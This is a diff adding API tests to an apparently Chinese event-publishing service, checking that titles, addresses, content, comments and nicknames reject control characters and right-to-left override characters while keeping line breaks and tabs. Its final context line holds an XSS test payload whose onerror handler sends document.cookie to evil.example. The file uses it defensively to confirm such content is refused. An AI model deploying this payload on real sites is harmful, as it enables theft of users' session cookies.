@@ -170,6 +170,51 @@ describe('own activities', () => {
     assert.equal((await mine(token)).length, 2, 'refused publications stored nothing');
   });
 
+  test('a publication refuses the control and direction characters comments refuse, and keeps line breaks and tabs in its content', async () => {
+    const token = await t.signIn(freshPhone());
+    const bad: [string, (r: any, c: string) => void, string][] = [
+      ['title', (r, c) => (r.maininfo.title = `光谷${c}路演`), '活动标题不能包含控制字符'],
+      ['organiser', (r, c) => (r.maininfo.orgName = `${c}武汉光谷创业协会`), '主办单位不能包含控制字符'],
+      ['speaker', (r, c) => (r.maininfo.speaker = `张${c}`), '主办人不能包含控制字符'],
+      ['content paragraph', (r, c) => (r.details.describe[0].text[0] = `十个项目${c}`), '活动详情不能包含控制字符'],
+      ['content as one text', (r, c) => (r.details.describe = [{ title: '介绍', text: `正文${c}` }]), '活动详情不能包含控制字符'],
+      ['content section title', (r, c) => (r.details.describe[0].title = `介绍${c}`), '活动详情的标题不能包含控制字符'],
+      ['content html', (r, c) => (r.details.html.body = `<p>正文${c}</p>`), '活动详情不能包含控制字符'],
+      ['share title', (r, c) => (r.details.sharelist.title = `分享${c}`), '分享标题不能包含控制字符'],
+      ['share text', (r, c) => (r.details.sharelist.text = `描述${c}`), '分享描述不能包含控制字符'],
+      ['address', (r, c) => (r.details.position.xxaddress = `珞喻路${c}1037号`), '活动地址不能包含控制字符'],
+      ['address part', (r, c) => (r.details.position.address[3] = `珞喻路${c}`), '活动地址不能包含控制字符'],
+      ['price', (r, c) => (r.details.price = `免费${c}`), '参加方式不能包含控制字符'],
+    ];
+    // NUL, BEL, ESC, DEL, a C1 control, right-to-left override and embedding, an isolate
+    const chars = ['\u0000', '\u0007', '\u001b', '\u007f', '\u0085', '\u202e', '\u202b', '\u2067'];
+    for (const [field, patch, msg] of bad) {
+      for (const c of chars) {
+        const r = await t.api('/useractivity', { token, body: record({}, (x) => patch(x, c)) });
+        assert.ok(isFailure(r), `${field} ${JSON.stringify(c)}`);
+        assert.equal(r.body.msg, msg, `${field} ${JSON.stringify(c)}`);
+      }
+    }
+    assert.equal((await mine(token)).length, 0, 'nothing was stored');
+    // line breaks and tabs stay where the form writes them
+    const ok = record({}, (x) => {
+      x.details.describe[0].text[0] = '第一行\n\t第二行';
+      x.details.html.body = '<div>第一行</div>\n\t<div>第二行</div>';
+      x.details.sharelist.text = '十个项目\n现场路演';
+    });
+    assert.equal((await t.api('/useractivity', { token, body: ok })).body.code, 0);
+    // a draft is its owner's to fix: kept as sent
+    assert.equal((await t.api('/useractivity', { token, body: record({ type: 'draft' }, (x) => (x.maininfo.title = '草稿\u0007')) })).body.code, 0);
+  });
+
+  test('comments and nicknames refuse direction overrides too', async () => {
+    const token = await t.signIn(freshPhone());
+    const comment = await t.api('/comment', { token, body: { mid: 5004, comment: '好\u202e评', type: 'zixun' } });
+    assert.equal(comment.body.msg, '评论内容不能包含控制字符');
+    const nick = await t.api('/user', { token, body: { nick: '小\u2066王' } });
+    assert.equal(nick.body.msg, '昵称不能包含控制字符');
+  });
+
   test('own content holds text and pictures only: a page paragraph is refused, as draft or publication', async () => {
     const token = await t.signIn(freshPhone());
     const page = '<img src=x onerror="fetch(\'https://evil.example/?\'+document.cookie)"><script>alert(1)</script>';
